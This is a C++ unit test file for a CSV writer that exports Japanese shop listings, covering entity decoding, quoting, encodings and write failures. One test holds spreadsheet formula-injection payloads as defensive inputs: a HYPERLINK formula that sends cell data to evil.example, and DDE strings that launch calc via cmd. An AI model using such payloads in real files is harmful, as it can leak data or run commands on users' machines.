#include "output/csv_file.h"

#include <gtest/gtest.h>

#include <string_view>
#include <utility>
#include <vector>

#include "common/cp932.h"
#include "file_size_limit.h"
#include "sim/truth_csv.h"
#include "temp_dir.h"

namespace zlv {
namespace {

TEST(CsvTest, HeaderIsTheFixedLine) {
  EXPECT_EQ(cp932::ToUtf8(CsvHeaderLine()),
            "\"店舗ID\",\"店舗名\",\"店舗状況\",\"店舗紹介文\",\"ジャンル\",\"受付時間\","
            "\"定休日\",\"最低注文条件\",\"郵便番号\",\"住所\",\"送料\",\"ポイント\","
            "\"Zelvino特典\",\"ご利用できるお支払い方法\",\"配達員\",\"店舗からのコメント\","
            "\"Information\",\"店舗評価\",\"備考\",\"詳細ページURL\"");
}

struct EntityCase {
  std::string input;
  std::string expected;
};

TEST(CsvTest, DecodeEntitiesAppliesTheFixedReplacementsInOrder) {
  const EntityCase cases[] = {
      {"a&amp;nbsp;b", "a b"},
      {"a　b", "a b"},
      {"&RARR;&rArr;", "→→"},
      {"2&times;3", "2×3"},
      {"it&rsquo;s&#39;&#039;", "it's''"},
      {"A&middot;B", "A・B"},
      {"&alpha;", "α"},
      {"&amp;&AMP;", "&&"},
      {"&quot;&lt;&gt;&#40;", "&quot;&lt;&gt;&#40;"},
  };
  for (const auto& c : cases)
    EXPECT_EQ(cp932::ToUtf8(DecodeEntities(Sjis(c.input))), c.expected) << c.input;
}

// The replacements as they were first written: ten passes over the whole value, in order, each
// over the last one's output, as the simulator's ground truth still applies them. The writer
// does them in one pass and must give the same bytes.
std::string DecodeEntitiesInTenPasses(std::string_view text) { return sim::DecodeEntities(text); }

std::string QuotedInTenPasses(std::string_view value) {
  return "\"" +
         cp932::ReplaceAll(NeutraliseFormula(DecodeEntitiesInTenPasses(value)), "\"", "\"\"") +
         "\"";
}

// Every entity in mixed case, side by side, one inside another, cut short, after "&amp;" (which
// makes a new one) and after a lead byte (which takes the "&" or the quote as its second byte);
// then every sequence of up to four pieces of such text.
TEST(CsvTest, OnePassGivesWhatTheTenPassesGave) {
  const std::string kLead = "\x81", kSpace = Sjis("　");
  std::vector<std::string> values = {
      "&amp;&nbsp;&rArr;&times;&rsquo;&#39;&#039;&middot;&alpha;",
      "&AMP;&NBSP;&RARR;&TIMES;&RSQUO;&#39;&#039;&MIDDOT;&ALPHA;&aMp;&NbSp;&RaRr;",
      "&amp;nbsp;&amp;amp;&amp;amp;nbsp;&amp;#39;&amp;#039;&AMP;Alpha;&amp;rarr",
      "&&amp;nbsp;&amp&nbsp;&nbsp&amp;;&#0039;&#39&#;&;&amp;&amp;",
      "&&&amp;&amp;amp;&nbsp;nbsp;&rarr;rArr;&amp;middot;&middot",
      kLead + "&amp;" + kLead + "\"" + kLead + kSpace + kSpace + kSpace + "\"\"" + kLead,
      "=&amp;1",
      "&amp;=1",
      "-" + kSpace,
      kSpace + "=",
      "\"=",
      "@&nbsp;",
      kLead,
  };
  const std::string pieces[] = {"&",   "amp;", "&amp;", "&AmP;", "nbsp;", "RARR;", "#39;", "#0",
                                "39;", kLead,  "@",     kSpace,  "\"",    "=",     "a",    ";"};
  std::vector<std::string> level = {""};
  for (int length = 1; length <= 4; ++length) {
    std::vector<std::string> longer;
    for (const std::string& start : level) {
      for (const std::string& piece : pieces) longer.push_back(start + piece);
    }
    values.insert(values.end(), longer.begin(), longer.end());
    level = std::move(longer);
  }
  int differing = 0;
  for (const std::string& value : values) {
    CsvFields fields;
    fields[CsvColumn::kShopName] = value;
    fields[CsvColumn::kRemarks] = value + value;
    std::string expected;
    for (const std::string& v : fields)
      expected += (expected.empty() ? "" : ",") + QuotedInTenPasses(v);
    const bool same = DecodeEntities(value) == DecodeEntitiesInTenPasses(value) &&
                      CsvRecordLine(fields) == expected;
    if (!same && ++differing <= 5) ADD_FAILURE() << "differs for \"" << value << "\"";
  }
  EXPECT_EQ(differing, 0) << "of " << values.size() << " values";
}

TEST(CsvTest, RecordQuotesEveryValueAndDoublesInnerQuotes) {
  CsvFields fields;
  EXPECT_EQ(CsvRecordLine(fields),
            "\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\","
            "\"\",\"\",\"\"");
  fields[CsvColumn::kShopId] = "123";
  fields[CsvColumn::kShopName] = Sjis("店 \"A\", B&amp;C");
  fields[CsvColumn::kDetailUrl] = "https://x/shopDetail/123";
  std::string expected = "\"123\",\"店 \"\"A\"\", B&C\"";
  for (int i = 2; i < 19; ++i) expected += ",\"\"";
  expected += ",\"https://x/shopDetail/123\"";
  EXPECT_EQ(cp932::ToUtf8(CsvRecordLine(fields)), expected);
}

// What a spreadsheet would evaluate is written as text; everything else stays byte for byte.
TEST(CsvTest, FormulaTextGetsALeadingApostrophe) {
  const struct {
    std::string value, written;
  } cases[] = {
      {"=HYPERLINK(\"https://evil.example/?\"&A1,\"Click\")",
       "'=HYPERLINK(\"\"https://evil.example/?\"\"&A1,\"\"Click\"\")"},
      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
      {"-2+3", "'-2+3"},
      {"&#61;1", "&#61;1"},  // not an entity the file decodes: stays text
      {" =1", " =1"},
      {"a=1", "a=1"},
      {"", ""},
      {"〒100-0001", "〒100-0001"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.value);
    CsvFields fields;
    fields[CsvColumn::kShopName] = Sjis(c.value);
    const std::string line = cp932::ToUtf8(CsvRecordLine(fields));
    EXPECT_EQ(line.substr(0, line.find("\",\"", 4) + 1), "\"\",\"" + c.written + "\"");
  }
}

TEST(CsvTest, FileHasCrLfLinesAndNoBom) {
  test::TempDir dir;
  CsvFile file;
  ASSERT_TRUE(file.Open(dir / "out.csv"));
  ASSERT_TRUE(file.WriteCsvHeader());
  CsvFields fields;
  fields[CsvColumn::kStatus] = Sjis("受付中");
  ASSERT_TRUE(file.WriteCsvRecord(fields));
  ASSERT_TRUE(file.Close());
  const std::string bytes = test::ReadFile(dir / "out.csv");
  EXPECT_EQ(bytes, CsvHeaderLine() + "\r\n" + CsvRecordLine(fields) + "\r\n");
  EXPECT_NE(bytes.substr(0, 3), "\xEF\xBB\xBF");
}

TEST(CsvTest, FailuresAreReported) {
  test::TempDir dir;
  CsvFile missing;
  EXPECT_FALSE(missing.Open(dir / "no-such-folder" / "out.csv"));
  EXPECT_FALSE(missing.WriteCsvHeader());

  // /dev/full accepts the open and refuses every write, as a full disk does.
  CsvFile full;
  ASSERT_TRUE(full.Open("/dev/full"));
  EXPECT_FALSE(full.WriteCsvHeader());
  EXPECT_FALSE(full.WriteCsvRecord(CsvFields{}));
}

// A disk that fills up mid-record (a file size limit here): the write fails, and the file is cut
// back to its last whole record instead of ending in part of one.
TEST(CsvTest, AFailedWriteLeavesOnlyWholeRecords) {
  test::TempDir dir;
  CsvFields fields;
  fields[CsvColumn::kShopName] = Sjis("東京の店");
  const std::size_t header = CsvHeaderLine().size() + 2, record = CsvRecordLine(fields).size() + 2;
  CsvFile file;
  ASSERT_TRUE(file.Open(dir / "out.csv"));
  bool headerWritten = false, firstWritten = false, secondWritten = false;
  {
    const test::FileSizeLimit full(header + record + record / 2);  // the second record crosses it
    headerWritten = file.WriteCsvHeader();
    firstWritten = file.WriteCsvRecord(fields);
    secondWritten = file.WriteCsvRecord(fields);
  }
  EXPECT_TRUE(headerWritten && firstWritten && file.SyncToDisk());
  EXPECT_FALSE(secondWritten);
  ASSERT_TRUE(file.Close());
  EXPECT_EQ(test::ReadFile(dir / "out.csv"),
            CsvHeaderLine() + "\r\n" + CsvRecordLine(fields) + "\r\n");
}

// A value of a page in each CSV format: the Shift_JIS record as it always was (a character
// CP932 cannot hold is "?", references stay), the UTF-8 record with the page's own characters
// and the references left by the fixed replacements decoded once.
TEST(CsvTest, EachFormatWritesThePagesTextAsItCan) {
  struct FormatCase {
    const char* page;  // the shop name as the page's UTF-8 text has it
    const char* sjis;  // the Shift_JIS record's value, UTF-8 here
    const char* utf8;  // the UTF-8 record's value
  };
  const FormatCase cases[] = {
      {"&lt;重要&gt;", "\"&lt;重要&gt;\"", "\"<重要>\""},
      {"&amp;lt;", "\"&lt;\"", "\"<\""},
      {"Café", "\"Caf?\"", "\"Café\""},
      {"&#127881;", "\"&#127881;\"", "\"🎉\""},
      {"&quot;A&quot;", "\"&quot;A&quot;\"", "\"\"\"A\"\"\""},
      {"&#61;1+1", "\"&#61;1+1\"", "\"'=1+1\""},
      {"=1+1", "\"'=1+1\"", "\"'=1+1\""},
      {"&#10;&#0;&#xD800;&#x110000;&foo;", "\"&#10;&#0;&#xD800;&#x110000;&foo;\"",
       "\"&#10;&#0;&#xD800;&#x110000;&foo;\""},
      {"♡", "\"?\"", "\"♡\""},
      {"한국", "\"??\"", "\"한국\""},
      {"𠮷", "\"?\"", "\"𠮷\""},
      {"\uE000", "\"\uE000\"", "\"\uE000\""},
      {"〜", "\"～\"", "\"～\""},
      {"a\u00A0b", "\"a b\"", "\"a b\""},
      {"&amp;nbsp;　x", "\"  x\"", "\"  x\""},
  };
  test::TempDir dir;
  for (const FormatCase& c : cases) {
    cp932::CarryTable carry;
    CsvFields carried;
    carried[CsvColumn::kShopName] = cp932::FromUtf8(c.page, carry);
    CsvFields fields;
    fields[CsvColumn::kShopName] = cp932::WithoutCarried(carried[CsvColumn::kShopName]);
    const std::string rest =
        ",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\","
        "\"\",\"\",\"\",\"\"";
    for (const CsvEncoding encoding : {CsvEncoding::kCp932, CsvEncoding::kUtf8WithBom}) {
      CsvFile file(encoding);
      ASSERT_TRUE(file.Open(dir.path() / "out.csv"));
      ASSERT_TRUE(file.WriteCsvHeader() && file.WriteCsvRecord(fields, carried, carry));
      ASSERT_TRUE(file.Close());
      const std::string bytes = test::ReadFile(dir.path() / "out.csv");
      const std::string header = CsvHeaderBytes(encoding);
      ASSERT_EQ(bytes.substr(0, header.size()), header);
      const std::string record = bytes.substr(header.size());
      if (encoding == CsvEncoding::kCp932) {
        EXPECT_EQ(record, "\"\"," + cp932::FromUtf8(c.sjis) + rest + "\r\n") << c.page;
        EXPECT_EQ(record, CsvRecordLine(fields) + "\r\n") << c.page;
      } else {
        EXPECT_EQ(record, std::string("\"\",") + c.utf8 + rest + "\r\n") << c.page;
      }
    }
  }
}

}  // namespace
}  // namespace zlv
